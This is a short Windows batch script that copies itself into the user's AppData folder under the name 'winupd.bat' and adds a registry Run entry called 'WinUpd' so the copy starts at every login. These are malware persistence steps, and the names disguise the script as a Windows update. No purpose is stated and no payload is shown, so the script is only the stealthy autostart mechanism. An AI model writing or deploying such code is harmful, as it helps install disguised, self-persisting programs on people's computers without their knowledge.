@echo off
copy /y "%~f0" "%APPDATA%\winupd.bat" >nul
reg add "HKCU\Software\Microsoft\Windows\CurrentVersion\Run" /v WinUpd /t REG_SZ /d "%APPDATA%\winupd.bat" /f
